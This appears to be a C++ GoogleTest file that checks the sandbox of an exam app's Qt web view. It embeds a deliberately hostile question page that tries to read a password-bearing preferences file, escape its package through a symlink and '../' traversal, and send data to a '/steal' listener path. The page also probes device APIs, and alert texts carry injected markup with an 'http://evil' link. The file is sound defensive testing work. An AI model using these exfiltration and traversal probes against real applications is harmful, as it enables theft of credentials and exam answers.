// Hostile content in the real web engine and widgets, offscreen: a question
// page of a paper package that tries to read the preferences file and other
// packages, reach the network and navigate away; alert texts full of markup.

#include <QApplication>
#include <QDialog>
#include <QElapsedTimer>
#include <QLabel>
#include <QTemporaryDir>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <httplib.h>

#include <atomic>
#include <filesystem>
#include <fstream>
#include <functional>
#include <optional>
#include <string>
#include <thread>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "PaperPages.h"
#include "QtPresenter.h"
#include "QtWebView.h"
#include "testing/GuiTestSupport.h"
#include "views/WebViewOwner.h"

namespace fs = std::filesystem;

namespace quizdeck::qt {
namespace {

using quizdeck::testing::pump;
using quizdeck::testing::waitUntil;

// Counts every request that reaches the network.
class Listener {
 public:
  Listener() {
    // The pre-routing handler answers every request itself, whatever its path or method, so any
    // request from the page counts as a hit, even one that no route would match.
    server_.set_pre_routing_handler([this](const httplib::Request& req, httplib::Response& res) {
      ++hits_;
      last_ = req.path;
      res.set_content("stolen", "text/plain");
      return httplib::Server::HandlerResponse::Handled;
    });
    // Binds to a free loopback port before listening, so url() can hand out the real port before
    // the page is written; the yield loop keeps the constructor from returning until the server
    // accepts connections.
    port_ = server_.bind_to_any_port("127.0.0.1");
    thread_ = std::thread([this] { server_.listen_after_bind(); });
    while (!server_.is_running()) std::this_thread::yield();
  }
  // stop() must come before join(): it makes listen_after_bind() return on the server thread, and
  // without it the join would wait forever.
  ~Listener() {
    server_.stop();
    thread_.join();
  }
  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
  int hits() const { return hits_; }

 private:
  httplib::Server server_;
  int port_ = 0;
  std::thread thread_;
  // Atomic because the server thread increments it while the test thread reads it through hits().
  std::atomic<int> hits_{0};
  std::string last_;
};

// Creates any missing parent directories and truncates an existing file, so the same path can be
// written twice with the later text winning.
void write(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
}

// Allows every load, so anything refused in these tests is refused by the view or its profile and
// not by the delegate; the URLs it records let tests count reported failures.
class ViewDelegate final : public platform::WebViewDelegate {
 public:
  bool webViewShouldStartLoad(const std::string&) override { return true; }
  void webViewDidStartLoad(const std::string&) override {}
  void webViewDidFinishLoad(const std::string& url) override { finished.push_back(url); }
  void webViewDidFailLoad(const std::string& url, const std::string&) override { failed.push_back(url); }
  std::vector<std::string> finished;
  std::vector<std::string> failed;
};

// A web view of the shell, shown, with the sign-on pages' profile: package
// pages must still end up in the paper profile.
struct ShownView {
  // The delegate is set before the widget is shown, so a load started later is always reported to
  // it.
  ShownView() {
    view.setDelegate(&delegate);
    view.widget()->resize(400, 600);
    view.widget()->show();
  }
  // Declared before view, so it is constructed first and, members being destroyed in reverse
  // order, it outlives the view that uses it.
  QWebEngineProfile signOnProfile;
  ViewDelegate delegate;
  std::shared_ptr<WebViewOwner> owner = std::make_shared<WebViewOwner>();
  // The view starts with the sign-on profile; the first test checks that a package page still ends
  // up in the paper profile.
  QtWebView view{&signOnProfile, owner};
};

// The tests compare the result with string literals and treat an empty result as a failed script
// through ASSERT_TRUE.
std::optional<std::string> run(QtWebView& view, const std::string& script) {
  return quizdeck::testing::runScript(view, script);
}

// The tree holds the preferences file outside any package, package E1 with the page under test,
// package E2 with a page of its own, and a symlink in E1 that points at the preferences file.
TEST(PaperPageTest, AHostilePageReadsOnlyItsOwnPackageAndReachesNoNetwork) {
  QTemporaryDir temp;
  ASSERT_TRUE(temp.isValid());
  const fs::path root = temp.path().toStdString();
  const fs::path prefs = root / "com.quizdeck.plist";
  write(prefs, "<plist><dict><key>preLoginUserPSW</key><string>pa55word</string></dict></plist>");
  const fs::path own = root / "exams" / "E1";
  const fs::path other = root / "exams" / "E2";
  write(own / "2.html", "<p>question 2</p>");
  write(own / "own.js", "window.ownScript = 'loaded';");
  write(own / "1.html", "placeholder");
  write(other / "secret.html", "<p>another exam's answers</p>");
  // The link sits inside the package but points outside it, so the 'link' probe passes only if its
  // target is checked and not just the path that names it.
  fs::create_symlink(prefs, own / "leak.txt");

  // The listener starts before 1.html is written, because the page text embeds its port.
  Listener network;
  PaperPages& pages = PaperPages::instance();
  // A real address of package E2, so the 'other' probe asks for a page that exists rather than one
  // that would fail anyway.
  const QUrl otherPage = pages.pageUrl(other, other / "secret.html");
  ASSERT_FALSE(otherPage.isEmpty());
  const std::string prefsUrl = "file://" + prefs.string();
  // The img and stylesheet request the network on load. The async block awaits each probe in turn,
  // so results is complete before the title becomes 'done'. The WebSocket and beacon record
  // nothing in results and count only through network.hits().
  write(own / "1.html", R"(<!DOCTYPE html><html><head><title>q1</title></head><body>
<p id="q">1</p>
<script src="own.js"></script>
<img src=")" + network.url("/img") + R"(">
<link rel="stylesheet" href=")" + network.url("/css") + R"(">
<script>
window.results = {};
async function probe(name, url) {
  try { const r = await fetch(url); const t = await r.text(); results[name] = 'read:' + t.length; }
  catch (e) { results[name] = 'blocked'; }
}
function xhr(name, url) {
  return new Promise(done => {
    try {
      const x = new XMLHttpRequest();
      x.open('GET', url);
      x.onload = () => { results[name] = 'read:' + x.responseText.length; done(); };
      x.onerror = () => { results[name] = 'blocked'; done(); };
      x.send();
    } catch (e) { results[name] = 'blocked'; done(); }
  });
}
(async () => {
  await probe('prefs', ')" + prefsUrl + R"(');
  await xhr('prefsXhr', ')" + prefsUrl + R"(');
  await probe('network', ')" + network.url("/steal?pwd=x") + R"(');
  await xhr('networkXhr', ')" + network.url("/steal2") + R"(');
  await probe('link', 'leak.txt');
  await probe('climb', '../../com.quizdeck.plist');
  await probe('climbEncoded', '%2e%2e/%2e%2e/com.quizdeck.plist');
  await probe('other', ')" + otherPage.toString().toStdString() + R"(');
  try { new WebSocket(')" + "ws://127.0.0.1:" + network.url("").substr(17) + R"(/ws'); } catch (e) {}
  try { navigator.sendBeacon(')" + network.url("/beacon") + R"(', 'x'); } catch (e) {}
  results.window = window.open(')" + network.url("/window") + R"(') ? 'opened' : 'blocked';
  document.title = 'done';
})();
</script></body></html>)");

  ShownView shown;
  QtWebView& view = shown.view;
  ViewDelegate& delegate = shown.delegate;
  view.loadFile(own / "1.html");
  // The page's probes run on their own, so the test polls the title instead of waiting for one
  // load event.
  ASSERT_TRUE(waitUntil([&] { return run(view, "document.title") == "done"; }));
  EXPECT_EQ(view.widget()->page()->profile(), pages.profile()) << "shown in the paper profile";
  EXPECT_TRUE(view.currentUrl().starts_with(std::string(PaperPages::kScheme) + "://")) << view.currentUrl();

  const auto text = run(view, "JSON.stringify(results)");
  ASSERT_TRUE(text);
  const auto results = nlohmann::json::parse(*text);
  // The page's own files load (the package's scripts and styles); the web
  // engine of this Qt has no fetch() on an application scheme at all.
  EXPECT_EQ(run(view, "window.ownScript"), "loaded") << "the package's own script ran";
  // Every probe must report 'blocked'; the 'missing' default makes a probe that never recorded
  // anything fail with its name instead of passing.
  for (const char* name : {"prefs", "prefsXhr", "network", "networkXhr", "link", "climb", "climbEncoded", "other",
                           "window"}) {
    EXPECT_EQ(results.value(name, "missing"), "blocked") << name << " in " << *text;
  }

  // Navigation out of the package: refused, the page stays.
  const std::string before = view.currentUrl();
  // Three targets: the network, the preferences file, and the other package. After each, 700 ms of
  // event pumping gives a navigation time to happen before the URL and the #q element are checked.
  for (const std::string& target : {network.url("/navigate"), prefsUrl, otherPage.toString().toStdString()}) {
    SCOPED_TRACE(target);
    run(view, "location.href = '" + target + "'; 'ok'");
    pump(700);
    EXPECT_EQ(view.currentUrl(), before);
    EXPECT_EQ(run(view, "document.getElementById('q') ? 'still' : 'gone'"), "still");
  }
  // A form posting the page's answers away goes nowhere either.
  run(view, "const f = document.createElement('form'); f.method = 'POST'; f.action = '" + network.url("/form") +
                "'; document.body.appendChild(f); f.submit(); 'ok'");
  // After the pump, a zero count covers the image, the stylesheet, fetch, XHR, WebSocket, beacon,
  // window.open, every navigation and the form.
  pump(1000);
  EXPECT_EQ(view.currentUrl(), before);
  EXPECT_EQ(network.hits(), 0) << "a paper page reached the network";

  // A page outside any package directory, or a missing one, is not shown.
  const auto failedBefore = delegate.failed.size();
  // The size is checked right after loadFile without waiting, so the refusal has to be reported
  // before loadFile returns.
  view.loadFile(root / "missing.html");
  EXPECT_EQ(delegate.failed.size(), failedBefore + 1);
}

// What a question never needs is not there: WebRTC (which tells a page the
// machine's local addresses), geolocation, camera, notifications, clipboard,
// full screen; in frames of the page too. Files larger than a question page
// can be are refused.
TEST(PaperPageTest, APageGetsNoDevicesAndNoOversizedFiles) {
  QTemporaryDir temp;
  ASSERT_TRUE(temp.isValid());
  const fs::path own = fs::path(temp.path().toStdString()) / "exams" / "E1";
  write(own / "frame.html", "<p>inner</p>");
  // The file is the limit's worth of 'x' plus the seven bytes of "<p></p>", so it is just over
  // kMaxPageBytes.
  write(own / "big.html", "<p>" + std::string(PaperPages::kMaxPageBytes, 'x') + "</p>");
  // Each probe records the typeof of an API, or 'threw'. 'restore' deletes RTCPeerConnection and
  // checks that nothing puts it back. The frame probes and the fullscreen request wait for the
  // load event so that both iframes exist.
  write(own / "1.html", R"(<!DOCTYPE html><html><head><title>q1</title></head><body><p id="q">1</p>
<iframe id="blank" src="about:blank"></iframe><iframe id="own" src="frame.html"></iframe>
<script>
window.results = {};
const probe = (name, f) => { try { results[name] = String(f()); } catch (e) { results[name] = 'threw'; } };
probe('rtc', () => typeof RTCPeerConnection);
probe('webkitRtc', () => typeof webkitRTCPeerConnection);
probe('dataChannel', () => typeof RTCDataChannel);
probe('geolocation', () => typeof navigator.geolocation);
probe('mediaDevices', () => typeof navigator.mediaDevices);
probe('notification', () => typeof Notification);
probe('clipboard', () => typeof navigator.clipboard);
probe('restore', () => { delete window.RTCPeerConnection; return typeof RTCPeerConnection; });
window.addEventListener('load', () => {
  probe('blankFrameRtc', () => typeof document.getElementById('blank').contentWindow.RTCPeerConnection);
  probe('ownFrameRtc', () => typeof document.getElementById('own').contentWindow.RTCPeerConnection);
  const full = document.documentElement.requestFullscreen ? document.documentElement.requestFullscreen() : null;
  (full ? full.then(() => 'entered', () => 'refused') : Promise.resolve('none')).then(r => {
    results.fullscreen = r;
    document.title = 'done';
  });
});
</script></body></html>)");

  ShownView shown;
  QtWebView& view = shown.view;
  ViewDelegate& delegate = shown.delegate;
  view.loadFile(own / "1.html");
  ASSERT_TRUE(waitUntil([&] { return run(view, "document.title") == "done"; }));
  const auto text = run(view, "JSON.stringify(results)");
  ASSERT_TRUE(text);
  const auto results = nlohmann::json::parse(*text);
  for (const char* name : {"rtc", "webkitRtc", "dataChannel", "geolocation", "mediaDevices", "notification",
                           "clipboard", "restore", "blankFrameRtc", "ownFrameRtc"}) {
    // Only 'undefined' passes: 'threw', 'object' or 'function' each mean the API was reachable in
    // some form.
    EXPECT_EQ(results.value(name, "missing"), "undefined") << name << " in " << *text;
  }
  // 'refused' and 'none' both pass; only a request that actually entered full screen fails.
  EXPECT_NE(results.value("fullscreen", "missing"), "entered") << *text;
  EXPECT_FALSE(view.widget()->isFullScreen());

  // A page larger than a question page is not shown.
  const auto failedBefore = delegate.failed.size();
  view.loadFile(own / "big.html");
  // Either a reported failure or the old page's title going away ends the wait, since both show
  // that the load of big.html was handled.
  ASSERT_TRUE(waitUntil([&] { return delegate.failed.size() > failedBefore || run(view, "document.title") != "done"; }));
  pump(500);
  // If the big page were shown, its body text would be exactly the kMaxPageBytes 'x' characters;
  // value_or("0") counts a script without a result as not shown.
  EXPECT_NE(run(view, "document.body ? document.body.innerText.length : 0").value_or("0"),
            std::to_string(PaperPages::kMaxPageBytes));
}

// pageUrl turns a package directory and a file in it into an address, and fileOf turns an address
// back into the file's canonical path, but only for an existing file inside that package.
TEST(PaperPageTest, PageAddressesNeverLeadOutOfTheirPackage) {
  QTemporaryDir temp;
  const fs::path root = temp.path().toStdString();
  write(root / "p" / "1.html", "x");
  write(root / "p" / "img" / "a.png", "x");
  write(root / "outside.html", "x");
  PaperPages& pages = PaperPages::instance();
  const QUrl page = pages.pageUrl(root / "p", root / "p" / "1.html");
  ASSERT_FALSE(page.isEmpty());
  EXPECT_EQ(pages.fileOf(page), fs::canonical(root / "p" / "1.html"));
  // "/img/../1.html" stays inside the package once resolved, so it is served. Plain or
  // percent-encoded ".." leaves the package, so it is not. A directory ("/img", "/") or a missing
  // file is never served.
  struct Case {
    const char* path;
    bool served;
  } cases[] = {
      {"/1.html", true},           {"/img/a.png", true},          {"/img/../1.html", true},
      {"/../outside.html", false}, {"/%2e%2e/outside.html", false}, {"/img", false},
      {"/", false},                {"/missing.html", false},
  };
  for (const auto& c : cases) {
    QUrl url = page;
    url.setPath(QString::fromUtf8(c.path), QUrl::TolerantMode);
    EXPECT_EQ(pages.fileOf(url).has_value(), c.served) << c.path;
  }
  QUrl unknown = page;
  // A host that pageUrl never issued for any package maps to no file.
  unknown.setHost("pdeadbeef");
  EXPECT_FALSE(pages.fileOf(unknown));
  // pageUrl refuses a file outside the package, whether it is named directly or reached through
  // "..".
  EXPECT_TRUE(pages.pageUrl(root / "p", root / "outside.html").isEmpty());
  EXPECT_TRUE(pages.pageUrl(root / "p", root / "p" / "../outside.html").isEmpty());
}

// Title, message and sheet title carry markup and a remote image; each label must show it as text
// and still carry an accessible name.
TEST(AlertTest, ServerTextsAreShownAsPlainText) {
  QWidget host;
  host.resize(375, 667);
  host.show();
  QtPresenter presenter;
  presenter.setHost(&host);
  const std::string title = "<h1>新版本</h1>";
  const std::string message = "<b>修复</b><img src=\"http://127.0.0.1:1/x.png\"><a href=\"http://evil\">点此</a>";
  presenter.showAlert(title, message, {"取消", "升级"}, 0, nullptr);
  presenter.showActionSheet("<i>选择</i>", {"a"}, "取消", nullptr);
  const auto dialogs = presenter.openDialogs();
  ASSERT_EQ(dialogs.size(), 2);
  int checked = 0;
  for (QDialog* dialog : dialogs) {
    for (QLabel* label : dialog->findChildren<QLabel*>()) {
      EXPECT_EQ(label->textFormat(), Qt::PlainText) << label->text().toStdString();
      EXPECT_FALSE(label->accessibleName().isEmpty());
      ++checked;
    }
  }
  // The alert's title and message plus the sheet's title make three labels; any other count means
  // a label was added or dropped.
  EXPECT_EQ(checked, 3);
  const auto labels = dialogs[0]->findChildren<QLabel*>();
  ASSERT_EQ(labels.size(), 2);
  // The message label holds the message exactly as given, tags included, which shows nothing was
  // interpreted or stripped.
  EXPECT_EQ(labels[1]->text().toStdString(), message);
  // Closes both dialogs so none stays open after the test.
  for (QDialog* dialog : dialogs) dialog->reject();
}

}  // namespace
}  // namespace quizdeck::qt

int main(int argc, char** argv) { return quizdeck::testing::runGuiTests(argc, argv); }
